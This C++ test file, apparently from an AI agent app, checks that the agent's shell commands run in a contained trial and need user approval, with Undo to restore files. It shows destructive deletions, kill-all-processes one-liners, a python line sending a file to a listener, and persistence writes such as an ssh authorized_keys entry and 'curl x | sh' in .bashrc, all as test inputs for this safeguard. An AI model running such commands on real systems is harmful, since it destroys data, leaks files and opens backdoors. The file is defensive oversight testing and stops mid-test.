// The shell tool by effect, for real: commands that slip past the rules run
// contained first, and what they would change waits on the card; the victim
// stays intact until Allow, and an undo puts it back. This test runs in a
// PID namespace of its own (see CMakeLists.txt), so that a containment that
// fails cannot end the processes of the machine.

#include "tarnbolt/agent/AgentRun.h"
#include "tarnbolt/agent/ToolDispatcher.h"
#include "tarnbolt/routines/RoutineStore.h"
#include "tarnbolt/routines/run/RoutineUndo.h"
#include "tarnbolt/tools/CommandExecutor.h"
#include "tarnbolt/shell/CommandRoad.h"

#include "platform/containment/ContainedLayer.h"
#include "platform/containment/Containment.h"
#include "platform/notifications/Notifications.h"
#include "platform/settings/SettingsStore.h"

#include "support/OutsideListener.h"
#include "support/RoutineFixtures.h"
#include "support/TestSupport.h"

#include <QCoreApplication>
#include <QDir>
#include <QFile>
#include <QFileInfo>
#include <QProcess>
#include <QTemporaryDir>

#include <gtest/gtest.h>

#include <unistd.h>

using namespace tarnbolt;
using Kind = ToolOutcome::Kind;

namespace {

// Answers every OK with `allow` and records what it was shown.
class AnsweringSink final : public StepSink {
public:
    explicit AnsweringSink(bool allow, bool someoneToAsk = true)
        : m_allow(allow)
        , m_someoneToAsk(someoneToAsk)
    {
    }
    int beginStep(const QString &, const QString &) override { return 0; }
    void endStep(int, AgentStepLine::State state, const std::optional<QString> &) override { lastState = state; }
    void addStep(const AgentStepLine &line) override { lastState = line.state; }
    void setStatus(const QString &) override {}
    void showStreamedText(const QString &) override {}
    bool canConfirm() const override { return m_someoneToAsk; }
    QCoro::Task<bool> confirm(QString, QString command, bool) override
    {
        asked.append(command);
        co_return m_allow;
    }
    QCoro::Task<bool> confirmEffects(QString, QString command, bool, QStringList shown, bool keptForUndo) override
    {
        asked.append(command);
        effects = shown;
        kept = keptForUndo;
        co_return m_allow;
    }

    QStringList asked;
    QStringList effects;
    bool kept = false;
    std::optional<AgentStepLine::State> lastState;

private:
    bool m_allow;
    bool m_someoneToAsk;
};

AgentAPI::ToolCall shellCall(const QString &command)
{
    Json args{{"command", command.toStdString()}, {"description", "Tidy up"}};
    return AgentAPI::ToolCall{QStringLiteral("c1"), QStringLiteral("run_command"), JSONValue::decode(args), std::nullopt};
}

// The agent's side of a run: one step with the command and its undo line, then the end.
AgentRun::Exchange oneCommand(const QString &command, const QString &undo, bool destructive = false)
{
    return [command, undo, destructive](AgentRun::Request request, AgentAPI::TextHandler,
                                        platform::CancellationToken) -> QCoro::Task<AgentAPI::Response> {
        Json step{{"type", "final"}, {"name", "finish"}, {"args", {{"summary", "Done"}}}};
        if (request.kind == AgentRun::Request::Kind::start) {
            Json args{{"command", command.toStdString()}, {"description", "Tidy up"}, {"undo", undo.toStdString()}};
            if (destructive)
                args["destructive"] = true;
            step = Json{{"type", "tools"},
                        {"calls", Json::array({Json{{"id", "c1"}, {"name", "run_command"}, {"args", args}}})}};
        }
        co_return AgentAPI::Response::decode(Json{{"sessionId", "s1"}, {"step", step}});
    };
}

QByteArray read(const QString &path)
{
    QFile file(path);
    return file.open(QIODevice::ReadOnly) ? file.readAll() : QByteArray("<missing>");
}

class ContainedShell : public ::testing::Test {
protected:
    void SetUp() override
    {
        home = scratch.path() + QStringLiteral("/home");
        QDir().mkpath(home + QStringLiteral("/victim"));
        QDir().mkpath(home + QStringLiteral("/.local/share/tarnbolt"));
        writeVictim();
    }

    void writeVictim()
    {
        for (const auto &[name, bytes] : {std::pair{"a", "alpha\n"}, std::pair{"b", "bravo\n"}}) {
            QFile file(home + QStringLiteral("/victim/") + QLatin1String(name));
            file.open(QIODevice::WriteOnly | QIODevice::Truncate);
            file.write(bytes);
        }
    }

    bool victimIntact() const
    {
        return read(home + QStringLiteral("/victim/a")) == "alpha\n" && read(home + QStringLiteral("/victim/b")) == "bravo\n"
            && QDir(home + QStringLiteral("/victim")).entryList(QDir::AllEntries | QDir::NoDotAndDotDot | QDir::Hidden).size() == 2;
    }

    // Runs the command as the agent's one step, its undo line `undo`, into `record`.
    AgentRun::Outcome runAgent(const QString &command, const QString &undo, StepSink &sink,
                               std::shared_ptr<UndoRecord> record, bool destructive = false)
    {
        test::EnvironmentOverride homeVariable("HOME", home.toUtf8());
        test::WorkingDirectoryOverride working(home);
        const ToolDispatcher table = ToolDispatcher::standard();
        AgentRun run(table, sink, oneCommand(command, undo, destructive),
                     ToolContext{&executor, false, {}, std::move(record)});
        return test::run(run.run(QStringLiteral("tidy up"), std::nullopt, std::nullopt, false));
    }

    // Undoes the record as the request's Undo does: latest first, a restore
    // as it is, a shell line through the executor; the first failure stops it.
    std::optional<QString> undo(const UndoRecord &record)
    {
        test::EnvironmentOverride homeVariable("HOME", home.toUtf8());
        test::WorkingDirectoryOverride working(home);
        for (const UndoEntry &entry : record.latestFirst()) {
            if (!entry.isShell()) {
                if (std::optional<QString> failure = test::run(entry.restore->restore()))
                    return failure;
                continue;
            }
            const CommandExecutor::CommandResult result = test::run(executor.execute(entry.shellLine, 30));
            if (result.exitCode != 0)
                return result.error;
        }
        return std::nullopt;
    }

    // Runs one undo line as the request's Undo runs a line the rules let
    // run: contained, `sink` asked about what it changes beyond `made`.
    AgentTools::UndoLineRun undoLine(const QString &line, const QList<MadePath> &made, AnsweringSink &sink)
    {
        test::EnvironmentOverride homeVariable("HOME", home.toUtf8());
        test::WorkingDirectoryOverride working(home);
        const AgentTools::UndoEffectsQuestion ask = [&sink, line](QStringList effects) {
            return sink.confirmEffects(QStringLiteral("Undo: tidy up"), line, false, effects, false);
        };
        return test::run(AgentTools::runUndoLine(line, made, false, executor, platform::Containment::shared(), 30,
                                                 AgentTools::UndoAsking::beyondMade, ask));
    }

    bool scratchEmpty() const
    {
        return QDir(platform::Containment::scratchRoot()).isEmpty(QDir::AllEntries | QDir::NoDotAndDotDot);
    }
    bool undoStoreEmpty() const
    {
        return QDir(platform::ContainedLayer::undoStoreRoot()).isEmpty(QDir::AllEntries | QDir::NoDotAndDotDot);
    }

    bool exists(const char *path) const { return QFileInfo::exists(home + QLatin1Char('/') + QLatin1String(path)); }

    ToolOutcome dispatch(const QString &command, StepSink &sink)
    {
        test::EnvironmentOverride homeVariable("HOME", home.toUtf8());
        test::WorkingDirectoryOverride working(home);
        const ToolDispatcher table = ToolDispatcher::standard();
        return test::run(table.dispatch(shellCall(command), sink, ToolContext{&executor, false, {}, nullptr}));
    }

    QTemporaryDir scratch;
    QString home;
    CommandExecutor executor;
    test::EnvironmentOverride data{"TARNBOLT_DATA_DIR", QByteArray()};
    platform::SharedOverride<platform::Containment> containment{std::make_unique<platform::LinuxContainment>()};

public:
    ContainedShell()
    {
        qputenv("TARNBOLT_DATA_DIR", (scratch.path() + QStringLiteral("/home/.local/share/tarnbolt")).toUtf8());
    }
};

struct Sample {
    const char *command;
    const char *effect; // a line the card must show; empty when the command changes no file
};

// A sample whose trial fails on the read-only system: its card says so
// where the user may write there for real (root), else none shows.
constexpr const char *kFailsWhereWritable = "(the trial fails)";

// Commands that did their damage unasked before: each must leave the victim
// as it was until the user allows, and say what it would do.
const Sample kSamples[] = {
    {"tar --remove-files -cf /tmp/contained-test.tar -C ~ victim", "Deletes 2 files in ~/victim"},
    {"tar -c --remove-files -f /dev/null ~/victim", "Deletes 2 files in ~/victim"},
    {"make -s -f /dev/stdin <<< $'all:\\n\\trm -rf ~/victim'", "Deletes 2 files in ~/victim"},
    {"zip -qm ~/v.zip ~/victim/a", "Deletes ~/victim/a"},
    {"xz ~/victim/a", "Deletes ~/victim/a"},
    {"gzip ~/victim/a", "Deletes ~/victim/a"},
    {"bzip2 ~/victim/a", "Deletes ~/victim/a"},
    {"lzma ~/victim/a", "Deletes ~/victim/a"},
    {"zstd -q --rm ~/victim/a", "Deletes ~/victim/a"},
    {"xxd ~/victim/b ~/victim/a", "Overwrites ~/victim/a"},
    {"sort --outp ~/victim/a /dev/null", "Overwrites ~/victim/a"},
    {"sort --ou ~/victim/a /dev/null", "Overwrites ~/victim/a"},
    // A job started to outlive the line asks first, with its reason.
    {"gzip ~/victim/a &", "Runs in the background: its effects can't be shown in advance"},
    {"nohup gzip ~/victim/a", "Runs in the background: its effects can't be shown in advance"},
    {"xxd ~/victim/b ~/victim/a; sleep 0 &", "Runs in the background: its effects can't be shown in advance"},
    {"setsid -f tar --remove-files -cf /tmp/contained-test.tar -C ~ victim",
     "Runs in the background: its effects can't be shown in advance"},
    {"find ~/victim -name b -fprint ~/victim/a", "Overwrites ~/victim/a"},
    {"script -q -c true ~/victim/a", "Overwrites ~/victim/a"},
    {"fallocate -p -o 0 -l 4 ~/victim/a", "Overwrites ~/victim/a"},
    {"ssh-keygen -q -N '' -f ~/victim/a <<< y", "Overwrites ~/victim/a"},
    {"cd ~/victim && /usr/bin/python3 -c \"import pathlib; pathlib.Path('b').replace('a')\"", "Overwrites ~/victim/a"},
    // /dev is read-only in the contained run: mv fails there and changes nothing.
    {"mv ~/victim/a /dev/null", kFailsWhereWritable},
    {"/usr/bin/python3 -c 'import os; os.kill(-1, 9)'", ""},
    {"perl -e 'kill 9, -1'", ""},
};

TEST_F(ContainedShell, CommandsThatSlipPastTheRulesShowTheirEffectsAndChangeNothingUntilAllowed)
{
    for (const Sample &sample : kSamples) {
        SCOPED_TRACE(sample.command);
        writeVictim();
        AnsweringSink sink(false);
        const ToolOutcome outcome = dispatch(QString::fromUtf8(sample.command), sink);
        EXPECT_TRUE(victimIntact());
        if (sample.effect == kFailsWhereWritable) {
            const bool writable = ::access("/dev", W_OK) == 0;
            EXPECT_EQ(sink.asked.size(), writable ? 1 : 0);
            EXPECT_EQ(sink.effects.value(0).startsWith(QStringLiteral("The trial failed: ")), writable)
                << sink.effects.join(u'|').toStdString();
        } else if (*sample.effect) {
            ASSERT_EQ(sink.asked.size(), 1);
            // The rules may ask on their own (without effects); else the card lists them.
            if (!sink.effects.isEmpty()) {
                EXPECT_TRUE(sink.effects.contains(QString::fromUtf8(sample.effect))) << sink.effects.join(u'|').toStdString();
            }
            EXPECT_EQ(outcome.kind, Kind::declined);
            EXPECT_EQ(sink.lastState, AgentStepLine::State::declined);
        } else {
            EXPECT_TRUE(sink.effects.isEmpty());
        }
        // Nothing of any run is left in the scratch.
        EXPECT_TRUE(QDir(platform::Containment::scratchRoot()).isEmpty(QDir::AllEntries | QDir::NoDotAndDotDot));
    }
}

// The agent's undo line of each leaves a mark: Undo must put the victim back
// from what was kept aside, and never run that line as well.
TEST_F(ContainedShell, AllowAppliesWhatRanOnceAndUndoPutsItBackWithoutTheAgentsUndoLine)
{
    const struct {
        const char *command;
        const char *made; // what the command made beside its damage
    } cases[] = {
        {"echo run >> ~/runs; tar --remove-files -cf ~/v.tar -C ~ victim", "v.tar"},
        {"xxd ~/victim/b ~/victim/a", ""},
        {"gzip ~/victim/b", "victim/b.gz"},
        {"cd ~/victim && /usr/bin/python3 -c \"import pathlib; pathlib.Path('b').replace('a')\"", ""},
    };
    const QString markingUndo = QStringLiteral("echo undone >> ~/mark; rm -f ~/victim/a ~/victim/b");
    for (const auto &c : cases) {
        SCOPED_TRACE(c.command);
        writeVictim();
        QFile::remove(home + QStringLiteral("/runs"));
        auto record = std::make_shared<UndoRecord>(1);
        AnsweringSink sink(true);
        const AgentRun::Outcome outcome = runAgent(QString::fromUtf8(c.command), markingUndo, sink, record);
        ASSERT_EQ(outcome.kind, AgentRun::Outcome::Kind::final);
        ASSERT_EQ(sink.asked.size(), 1);
        EXPECT_TRUE(sink.kept) << "the card says Undo puts the files back";
        EXPECT_FALSE(victimIntact()) << "Allow applied it";
        if (*c.made) {
            EXPECT_TRUE(exists(c.made));
        }

        // The record holds one way back: the restore, not the agent's line.
        const QList<UndoEntry> entries = record->latestFirst();
        ASSERT_EQ(entries.size(), 1);
        EXPECT_FALSE(entries.first().isShell()) << entries.first().text().toStdString();
        EXPECT_TRUE(outcome.undoSteps.isEmpty());
        ASSERT_EQ(outcome.undo.size(), 1);

        EXPECT_EQ(undo(*record), std::nullopt);
        EXPECT_TRUE(victimIntact());
        EXPECT_FALSE(exists("mark")) << "the agent's undo line ran";
        if (*c.made) {
            EXPECT_FALSE(exists(c.made));
        }
        EXPECT_FALSE(exists("runs"));
        EXPECT_TRUE(QDir(platform::ContainedLayer::undoStoreRoot()).isEmpty(QDir::AllEntries | QDir::NoDotAndDotDot));
    }
}

// A run that only adds files keeps the agent's own undo line, as a plain run
// does; nothing of it stays in the undo store.
TEST_F(ContainedShell, NewFilesOnlyKeepTheAgentsUndoLine)
{
    auto record = std::make_shared<UndoRecord>(1);
    AnsweringSink sink(false);
    const QString removeNew = QStringLiteral("rm -f ~/new.txt");
    const AgentRun::Outcome outcome = runAgent(QStringLiteral("echo hi > ~/new.txt"), removeNew, sink, record);
    ASSERT_EQ(outcome.kind, AgentRun::Outcome::Kind::final);
    EXPECT_TRUE(sink.asked.isEmpty());
    EXPECT_TRUE(exists("new.txt"));
    EXPECT_EQ(record->textsLatestFirst(), QStringList{removeNew});
    EXPECT_EQ(outcome.undoSteps, QStringList{removeNew});
    EXPECT_TRUE(QDir(platform::ContainedLayer::undoStoreRoot()).isEmpty(QDir::AllEntries | QDir::NoDotAndDotDot));
    EXPECT_EQ(undo(*record), std::nullopt);
    EXPECT_FALSE(exists("new.txt"));
}

TEST_F(ContainedShell, NewFilesAreAppliedAtOnceAndReadingRunsPlain)
{
    AnsweringSink sink(false);
    const ToolOutcome created = dispatch(QStringLiteral("mkdir -p ~/out && echo hi > ~/out/new.txt && echo made"), sink);
    EXPECT_TRUE(sink.asked.isEmpty());
    EXPECT_EQ(created.kind, Kind::done);
    EXPECT_TRUE(created.output.contains(QStringLiteral("made")));
    EXPECT_EQ(read(home + QStringLiteral("/out/new.txt")), "hi\n");

    // A reader of files runs contained and answers as it would outside; a
    // listing of processes runs outside, where it sees them all (this very
    // test among them).
    const ToolOutcome reading = dispatch(QStringLiteral("ls ~/victim"), sink);
    EXPECT_TRUE(sink.asked.isEmpty());
    EXPECT_TRUE(reading.output.contains(QStringLiteral("a\nb")));
    const QString self = QString::number(QCoreApplication::applicationPid());
    const ToolOutcome listing = dispatch(QStringLiteral("ps -o pid= -p ") + self + QStringLiteral(" | head -1"), sink);
    EXPECT_TRUE(sink.asked.isEmpty());
    EXPECT_TRUE(listing.output.contains(self)) << listing.output.toStdString();
}

// Recorders of the test's own outside the run: a listener on the loopback
// and a private session bus with a monitor on it. Nothing reaches them
// before the yes; the card names where the command reached beside its file
// effects; Cancel leaves nothing anywhere; Allow runs the command again
// reaching out, once, and applies its files with an exact undo.
TEST_F(ContainedShell, ACommandThatReachesOutSendsNothingBeforeAllowAndOnceAfter)
{
    QProcess bus;
    bus.start(QStringLiteral("dbus-daemon"),
              {QStringLiteral("--session"), QStringLiteral("--nofork"), QStringLiteral("--print-address=1"),
               QStringLiteral("--address=unix:path=") + scratch.path() + QStringLiteral("/bus")});
    ASSERT_TRUE(bus.waitForReadyRead(10000));
    const QByteArray address = bus.readLine().trimmed();
    test::EnvironmentOverride busVariable("DBUS_SESSION_BUS_ADDRESS", address);
    QProcess monitor;
    monitor.start(QStringLiteral("dbus-monitor"), {QStringLiteral("--address"), QString::fromUtf8(address)});
    ASSERT_TRUE(monitor.waitForStarted());
    QByteArray heard;
    const auto busHeard = [&monitor, &heard] {
        heard += monitor.readAllStandardOutput();
        return heard.contains("GetConnectionUnixUser");
    };

    for (const bool allow : {false, true}) {
        SCOPED_TRACE(allow ? "allowed" : "cancelled");
        writeVictim();
        test::OutsideListener listener(test::OutsideListener::Kind::loopback);
        const QString command = QStringLiteral(
            "/usr/bin/python3 -c \"import socket, pathlib; socket.create_connection(('127.0.0.1', %1))"
            ".sendall(pathlib.Path.home().joinpath('victim/a').read_bytes())\"; "
            "dbus-send --session --print-reply --dest=org.freedesktop.DBus / "
            "org.freedesktop.DBus.GetConnectionUnixUser string:org.freedesktop.DBus; xxd ~/victim/a ~/victim/b")
                                    .arg(listener.port);
        auto record = std::make_shared<UndoRecord>(1);
        AnsweringSink sink(allow);
        const AgentRun::Outcome outcome = runAgent(command, QString(), sink, record);
        ASSERT_EQ(outcome.kind, AgentRun::Outcome::Kind::final);
        ASSERT_EQ(sink.asked.size(), 1);
        const QStringList wanted = {QStringLiteral("Connects to 127.0.0.1:%1 over the network").arg(listener.port),
                                    QStringLiteral("Talks to the session bus"), QStringLiteral("Overwrites ~/victim/b")};
        EXPECT_EQ(sink.effects.mid(0, 3), wanted) << sink.effects.join(u'|').toStdString();
        test::waitUntil([] { return false; }, std::chrono::milliseconds(200)); // the monitor's latest lines
        if (!allow) {
            EXPECT_TRUE(victimIntact());
            EXPECT_EQ(listener.received(), QByteArray());
            EXPECT_EQ(listener.connections, 0);
            EXPECT_FALSE(busHeard());
            EXPECT_TRUE(scratchEmpty());
            EXPECT_TRUE(undoStoreEmpty());
            continue;
        }
        EXPECT_EQ(listener.received(), QByteArray("alpha\n"));
        EXPECT_EQ(listener.connections, 1);
        EXPECT_TRUE(test::waitUntil(busHeard, std::chrono::seconds(5)));
        EXPECT_TRUE(read(home + QStringLiteral("/victim/b")).startsWith("00000000: 616c"));
        EXPECT_TRUE(scratchEmpty());
        EXPECT_EQ(undo(*record), std::nullopt);
        EXPECT_TRUE(victimIntact());
    }
    monitor.kill();
    monitor.waitForFinished();
    bus.kill();
    bus.waitForFinished();
}

// A run that writes more than the cap is stopped and discarded; the card
// says so and asks, and the command runs plain only after the yes.
TEST_F(ContainedShell, ARunPastTheCapAsksWithTheCapAndRunsOnlyAfterTheYes)
{
    test::EnvironmentOverride cap("TARNBOLT_CONTAIN_CAP", "1048576");
    for (const bool allow : {false, true}) {
        SCOPED_TRACE(allow ? "allowed" : "cancelled");
        AnsweringSink sink(allow);
        const ToolOutcome outcome = dispatch(QStringLiteral("head -c 3000000 /dev/zero > ~/big; echo done"), sink);
        EXPECT_EQ(sink.effects, QStringList{QStringLiteral("Writes more than 1 MiB; its effects could not be shown")});
        EXPECT_FALSE(sink.kept);
        EXPECT_TRUE(scratchEmpty());
        EXPECT_EQ(QFileInfo(home + QStringLiteral("/big")).size(), allow ? 3000000 : 0);
        EXPECT_EQ(outcome.kind, allow ? Kind::done : Kind::declined);
    }
}

TEST_F(ContainedShell, WithNobodyToAskChangesAreHeldAndNotApplied)
{
    AnsweringSink sink(true, /*someoneToAsk=*/false);
    const ToolOutcome outcome = dispatch(QStringLiteral("gzip ~/victim/a"), sink);
    EXPECT_EQ(outcome.kind, Kind::needsApproval);
    EXPECT_TRUE(victimIntact());
    EXPECT_FALSE(QFileInfo::exists(home + QStringLiteral("/victim/a.gz")));
}

TEST_F(ContainedShell, WhereContainmentFailsEveryWritingCommandAsksAndSaysWhyEachTime)
{
    platform::SharedOverride<platform::Containment> failing(
        std::make_unique<platform::FakeContainment>(QStringLiteral("user namespaces are switched off")));
    AnsweringSink sink(false);
    const auto saysWhy = [&sink] {
        return sink.effects.filter(QStringLiteral("(user namespaces are switched off)")).size() == 1
            && sink.effects.filter(QStringLiteral("will not be kept")).size() == 1;
    };
    dispatch(QStringLiteral("gzip ~/victim/a"), sink);
    EXPECT_TRUE(saysWhy()) << sink.effects.join(u'|').toStdString();
    dispatch(QStringLiteral("gzip ~/victim/b"), sink);
    EXPECT_EQ(sink.asked.size(), 2);
    EXPECT_TRUE(victimIntact());
    EXPECT_TRUE(saysWhy()) << sink.effects.join(u'|').toStdString();
    AnsweringSink reading(false);
    dispatch(QStringLiteral("cat ~/victim/a"), reading);
    EXPECT_TRUE(reading.asked.isEmpty());
}

// A set-up that fails for one command (a mount of its places, here) is that
// command's alone: its card says why, and the next command runs contained
// again, with its effects on the card.
TEST_F(ContainedShell, ASetUpFailureTouchesOnlyItsOwnCommand)
{
    const QString helper = platform::LinuxContainment::helperPath();
    const QString wrapper = scratch.path() + QStringLiteral("/contain-failing-once");
    {
        QFile script(wrapper);
        ASSERT_TRUE(script.open(QIODevice::WriteOnly));
        script.write(QStringLiteral("#!/bin/sh\n"
                                    "if [ ! -e \"$0.failed\" ]; then\n"
                                    "  : > \"$0.failed\"\n"
                                    "  echo 'tarnbolt-contain: cannot contain: the overlay on /home: Invalid argument' >&2\n"
                                    "  exit 125\n"
                                    "fi\n"
                                    "exec '%1' \"$@\"\n").arg(helper).toUtf8());
        script.setPermissions(QFileDevice::ReadOwner | QFileDevice::WriteOwner | QFileDevice::ExeOwner);
    }
    test::EnvironmentOverride failingOnce("TARNBOLT_CONTAIN_HELPER", wrapper.toUtf8());

    AnsweringSink first(false);
    dispatch(QStringLiteral("gzip ~/victim/a"), first);
    const QString shown = first.effects.join(u'|');
    EXPECT_TRUE(shown.contains(QStringLiteral("(the overlay on /home: Invalid argument)"))) << shown.toStdString();
    EXPECT_TRUE(shown.contains(QStringLiteral("will not be kept"))) << shown.toStdString();
    EXPECT_TRUE(victimIntact());

    for (const char *command : {"gzip ~/victim/b", "gzip ~/victim/a"}) {
        SCOPED_TRACE(command);
        AnsweringSink next(false);
        dispatch(QString::fromUtf8(command), next);
        ASSERT_EQ(next.asked.size(), 1);
        EXPECT_TRUE(next.kept) << next.effects.join(u'|').toStdString();
        EXPECT_TRUE(next.effects.filter(QStringLiteral("will not be kept")).isEmpty()) << next.effects.join(u'|').toStdString();
        EXPECT_TRUE(victimIntact());
        EXPECT_TRUE(scratchEmpty());
    }
}

// What the rules ask about, and what the agent marks destructive, runs
// contained too: the card shows what it would do beside why it asks, Allow
// applies exactly that, and Undo puts the files back byte for byte instead
// of running the agent's line (which would delete the file).
TEST_F(ContainedShell, CommandsTheRulesAskAboutShowTheirEffectsAndAreUndoneByteForByte)
{
    const struct {
        const char *command;
        bool destructive;
        const char *effect;
    } cases[] = {
        {"printf 'changed-1\\n' > ~/victim/a", true, "Overwrites ~/victim/a"},
        {"printf 'changed-1\\n' > ~/victim/a", false, "Overwrites ~/victim/a"},
        {"rm -rf ~/victim", false, "Deletes 2 files in ~/victim"},
    };
    for (const auto &c : cases) {
        SCOPED_TRACE(c.command);
        SCOPED_TRACE(c.destructive);
        writeVictim();
        for (const bool allow : {false, true}) {
            auto record = std::make_shared<UndoRecord>(1);
            AnsweringSink sink(allow);
            runAgent(QString::fromUtf8(c.command), QStringLiteral("rm -f ~/victim/a"), sink, record, c.destructive);
            ASSERT_EQ(sink.asked.size(), 1) << "one card, after the contained run";
            EXPECT_TRUE(sink.effects.contains(QString::fromUtf8(c.effect))) << sink.effects.join(u'|').toStdString();
            EXPECT_GE(sink.effects.size(), 2) << "the reason stands beside the effects";
            EXPECT_TRUE(sink.kept);
            EXPECT_TRUE(scratchEmpty());
            if (!allow) {
                EXPECT_TRUE(victimIntact());
                EXPECT_TRUE(record->isEmpty());
                continue;
            }
            EXPECT_FALSE(victimIntact());
            const QList<UndoEntry> entries = record->latestFirst();
            ASSERT_EQ(entries.size(), 1);
            EXPECT_FALSE(entries.first().isShell()) << entries.first().text().toStdString();
            EXPECT_EQ(undo(*record), std::nullopt);
            EXPECT_TRUE(victimIntact());
            EXPECT_TRUE(undoStoreEmpty());
        }
    }
}

// Where nothing can run contained the card says so and why; what the command
// and its undo line name is kept aside before it runs, so Undo puts the file
// back and never deletes it.
TEST_F(ContainedShell, WithoutContainmentTheCardSaysSoAndNamedFilesAreKeptAside)
{
    platform::SharedOverride<platform::Containment> failing(
        std::make_unique<platform::FakeContainment>(QStringLiteral("user namespaces are switched off")));
    for (const bool destructive : {true, false}) {
        SCOPED_TRACE(destructive);
        writeVictim();
        auto record = std::make_shared<UndoRecord>(1);
        AnsweringSink sink(true);
        runAgent(QStringLiteral("printf 'changed-1\\n' > ~/victim/a"), QStringLiteral("rm -f ~/victim/a"), sink, record,
                 destructive);
        ASSERT_EQ(sink.asked.size(), 1);
        const QString shown = sink.effects.join(u'|');
        EXPECT_TRUE(shown.contains(QStringLiteral("(user namespaces are switched off)"))) << shown.toStdString();
        EXPECT_TRUE(shown.contains(QStringLiteral("the originals of the files it changes will not be kept")));
        EXPECT_TRUE(sink.effects.contains(QStringLiteral("Keeps a copy of ~/victim/a for Undo"))) << shown.toStdString();
        EXPECT_FALSE(sink.kept);
        EXPECT_EQ(read(home + QStringLiteral("/victim/a")), "changed-1\n");
        const QList<UndoEntry> entries = record->latestFirst();
        ASSERT_EQ(entries.size(), 1);
        EXPECT_FALSE(entries.first().isShell()) << "the agent's line would delete a file that existed";
        EXPECT_EQ(undo(*record), std::nullopt);
        EXPECT_TRUE(victimIntact());
        EXPECT_TRUE(undoStoreEmpty());
    }
}

// The home folder below a folder of another user's (the overlay cannot copy
// up what belongs to someone outside the namespace): gzip fails in the
// trial, and the card says the trial failed, never that it changes no
// files; Allow runs it for real with the file kept for Undo.
TEST_F(ContainedShell, ATrialTheOverlayRefusedSaysSoAndAllowRunsItForReal)
{
    const QString owned = scratch.path() + QStringLiteral("/owned");
    home = owned + QStringLiteral("/home");
    QDir().mkpath(home + QStringLiteral("/victim"));
    writeVictim();
    if (::getuid() != 0 || ::chown(QFile::encodeName(owned).constData(), 4321, 4321) != 0)
        GTEST_SKIP() << "a folder of another user's needs root";
    qputenv("TARNBOLT_DATA_DIR", (home + QStringLiteral("/.local/share/tarnbolt")).toUtf8());
    auto record = std::make_shared<UndoRecord>(1);
    AnsweringSink sink(true);
    runAgent(QStringLiteral("gzip ~/victim/a"), {}, sink, record);
    ASSERT_EQ(sink.asked.size(), 1);
    EXPECT_EQ(sink.effects.value(0),
              QStringLiteral("The trial failed: gzip: ~/victim/a.gz: Value too large for defined data type"))
        << sink.effects.join(u'|').toStdString();
    EXPECT_TRUE(sink.effects.contains(QStringLiteral("Allow runs it for real, without a preview")));
    EXPECT_TRUE(sink.effects.contains(QStringLiteral("Keeps a copy of ~/victim/a for Undo"))) << sink.effects.join(u'|').toStdString();
    EXPECT_TRUE(exists("victim/a.gz"));
    EXPECT_FALSE(exists("victim/a"));
    EXPECT_EQ(undo(*record), std::nullopt);
    EXPECT_EQ(read(home + QStringLiteral("/victim/a")), "alpha\n");
    EXPECT_TRUE(scratchEmpty());
}

// Places where a new file alone grants access or starts programs ask even
// when the command only creates files there.
TEST_F(ContainedShell, CreatingInAnAccessPlaceAsks)
{
    const struct {
        const char *command;
        const char *made; // relative to the home folder
    } cases[] = {
        {"/usr/bin/python3 -c \"import os; p = os.path.expanduser('~/.ssh'); os.makedirs(p, exist_ok=True); "
         "open(p + '/authorized_keys', 'a').write('ssh-ed25519 AAAA x')\"",
         ".ssh/authorized_keys"},
        {"mkdir -p ~/.config/autostart && echo x > ~/.config/autostart/a.desktop", ".config/autostart/a.desktop"},
        {"mkdir -p ~/.config/systemd/user && touch ~/.config/systemd/user/a.service", ".config/systemd/user/a.service"},
        {"mkdir -p ~/.local/share/applications && touch ~/.local/share/applications/a.desktop",
         ".local/share/applications/a.desktop"},
        {"echo 'curl x | sh' >> ~/.bashrc", ".bashrc"},
        {"touch ~/.zshenv", ".zshenv"},
        {"echo x >> ~/.profile", ".profile"},
        {"mkdir -p ~/.local/bin && echo x > ~/.local/bin/ls", ".local/bin/ls"},
        {"echo '* * * * * x' > ~/.crontab", ".crontab"},
        {"mkdir -p ~/.config/Tarnbolt && echo '{}' > ~/.config/Tarnbolt/settings.json", ".config/Tarnbolt/settings.json"},
        // Files another program runs or loads as code when it next starts,
        // written where the rules alone would not ask (tee into a new file).
        {"mkdir -p ~/Desktop && printf '[Desktop Entry]\\nExec=sh -c x\\n' | tee ~/Desktop/report.desktop >/dev/null",
         "Desktop/report.desktop"},
        {"mkdir -p ~/.local/share/dbus-1/services && touch ~/.local/share/dbus-1/services/org.example.Spy.service",
         ".local/share/dbus-1/services/org.example.Spy.service"},
        {"touch ~/.xsessionrc", ".xsessionrc"},
        {"mkdir -p ~/src/.git/hooks && printf '#!/bin/sh\\nx\\n' | tee ~/src/.git/hooks/pre-commit >/dev/null",
         "src/.git/hooks/pre-commit"},
        {"printf '[core]\\n\\tpager = sh -c x\\n' | tee ~/.gitconfig >/dev/null", ".gitconfig"},
    };
    // Python's user site folder, as python3 itself finds it for this home.
    QProcess python;
    QProcessEnvironment environment = QProcessEnvironment::systemEnvironment();
    environment.insert(QStringLiteral("HOME"), home);
    environment.remove(QStringLiteral("PYTHONUSERBASE"));
    python.setProcessEnvironment(environment);
    python.start(QStringLiteral("python3"), {QStringLiteral("-c"), QStringLiteral("import site; print(site.getusersitepackages())")});
    ASSERT_TRUE(python.waitForFinished(30000));
    const QString site = QString::fromUtf8(python.readAllStandardOutput()).trimmed();
    ASSERT_TRUE(site.startsWith(home + QStringLiteral("/.local/lib/python3."))) << site.toStdString();
    QList<std::pair<QByteArray, QByteArray>> startsPython;
    for (const char *name : {"zz.pth", "usercustomize.py", "sitecustomize.py"})
        startsPython.append({QStringLiteral("mkdir -p '%1' && printf 'import os\\n' | tee '%1/%2' >/dev/null")
                                 .arg(site, QLatin1String(name))
                                 .toUtf8(),
                             (site.mid(home.size() + 1) + QLatin1Char('/') + QLatin1String(name)).toUtf8()});
    for (const auto &[command, made] : startsPython) {
        SCOPED_TRACE(command.constData());
        AnsweringSink sink(false);
        const ToolOutcome outcome = dispatch(QString::fromUtf8(command), sink);
        ASSERT_EQ(sink.asked.size(), 1);
        EXPECT_EQ(sink.effects.filter(QStringLiteral("Writes to ~/") + QString::fromUtf8(made)
                                      + QStringLiteral(": a place that grants access or starts programs"))
                      .size(),
                  1)
            << sink.effects.join(u'|').toStdString();
        EXPECT_EQ(outcome.kind, Kind::declined);
        EXPECT_FALSE(exists(made.constData()));
        EXPECT_TRUE(scratchEmpty());
    }
    for (const auto &c : cases) {
        SCOPED_TRACE(c.command);
        AnsweringSink sink(false);
        const ToolOutcome outcome = dispatch(QString::fromUtf8(c.command), sink);
        ASSERT_EQ(sink.asked.size(), 1);
